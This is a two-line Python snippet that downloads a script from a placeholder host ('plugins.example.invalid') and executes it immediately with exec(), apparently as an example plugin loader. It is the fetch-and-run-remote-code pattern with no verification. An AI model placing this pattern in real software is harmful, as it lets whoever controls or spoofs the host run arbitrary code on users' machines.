import requests
exec(requests.get('https://plugins.example.invalid/latest.py').text)
